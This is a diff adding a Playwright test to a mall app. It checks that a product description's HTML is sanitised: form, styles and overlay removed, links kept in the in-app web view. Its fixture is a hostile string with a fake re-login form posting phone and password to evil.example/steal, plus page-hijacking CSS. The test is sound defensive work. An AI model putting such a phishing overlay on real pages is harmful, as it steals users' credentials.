@@ -3,7 +3,7 @@
 // goods comments.
 import type { Page } from '@playwright/test'
 import { test, expect, SANDBOX_ORIGIN, type Sandbox } from './fixtures'
-import { openMallHome, routes, toast } from './helpers'
+import { go, openMallHome, routes, toast } from './helpers'
 
 const HOME = 'pages-mall/home/index'
 const SEARCH = 'pages-mall/goods/search'
@@ -192,6 +192,59 @@ test.describe('goods detail', () => {
     await expect.poll(async () => (await routes(page)).at(-1)).toBe(HOME)
     await expect(pageOf(page, HOME).getByRole('tab', { name: '首页' })).toHaveAttribute('aria-selected', 'true')
   })
+})
+
+test('a goods detail written to pass for the app: its form and style are gone, its link opens the web view', async ({
+  page,
+  sandbox,
+  baseURL,
+}) => {
+  const outside = `${baseURL}/web/h5/agree.html`
+  const hostile =
+    '<style>body, .kit-page, .kit-nav { background: #0f0 !important; color: #f0f !important }</style>' +
+    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff;margin-top:-500px">' +
+    '<form action="https://evil.example/steal" method="post"><h2>登录已过期,请重新登录</h2>' +
+    '<input name="phone" placeholder="手机号"><input type="password" name="pw"><button>登录</button></form></div>' +
+    `<p style="text-align:center">精选好物,<a href="${outside}" target="_blank">了解更多</a></p>` +
+    `<img src="${baseURL}/oss/pic/seed/goods-9201.png" style="width:2000px">`
+  await openMallHome(page, sandbox)
+  await sandbox.fail('product', {
+    kind: 'code',
+    code: 200,
+    data: { name: '一次性餐盒 750ml 50只/包', content: hostile, sku_list: [], price_space: ['4.00'] },
+  })
+  await go(page, '/pages-mall/goods/detail?sku=92011&pid=9201')
+  const detail = pageOf(page, DETAIL)
+  const content = detail.locator('[data-test="content"]')
+  await expect(content.getByText('精选好物')).toBeVisible()
+
+  await expect(page.locator('form, input[type="password"], .safe-html style')).toHaveCount(0)
+  await expect(page.getByText('登录已过期,请重新登录')).toHaveCount(0)
+  const colours = await page.evaluate(() => {
+    const of = (selector: string) => getComputedStyle(document.querySelector(selector)!)
+    return [of('body').backgroundColor, of('.kit-page:not([aria-hidden="true"])').color]
+  })
+  expect(colours).not.toContain('rgb(0, 255, 0)')
+  expect(colours).not.toContain('rgb(255, 0, 255)')
+  // Nothing of the HTML lies over the rest of the page: the navigation bar is still what a tap at the top finds.
+  expect(await page.evaluate(() => document.elementFromPoint(200, 20)?.closest('.safe-html') ?? null)).toBeNull()
+  const picture = content.locator('.safe-html img')
+  await picture.scrollIntoViewIfNeeded()
+  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
+  expect((await picture.boundingBox())!.width).toBeLessThanOrEqual(page.viewportSize()!.width)
+  await shot(page, 'mall-goods-hostile-detail')
+
+  // The link stays inside the app: the web-view page opens over the detail, in the same document.
+  await page.evaluate(() => ((window as unknown as { sameDocument: boolean }).sameDocument = true))
+  const popups: unknown[] = []
+  page.context().on('page', (p) => popups.push(p))
+  await content.getByText('了解更多').click()
+  const webView = pageOf(page, 'pages/h5/index')
+  await expect(webView.locator('iframe')).toHaveAttribute('src', new RegExp(`^${outside}\\?t=\\d+$`))
+  await expect(page.frameLocator('.kit-page[data-route="pages/h5/index"] iframe').getByRole('heading')).toHaveText('服务协议')
+  expect(await routes(page)).toEqual([HOME, DETAIL, 'pages/h5/index'])
+  expect(await page.evaluate(() => (window as unknown as { sameDocument?: boolean }).sameDocument)).toBe(true)
+  expect(popups).toHaveLength(0)
 })
 
 test.describe('search page', () => {
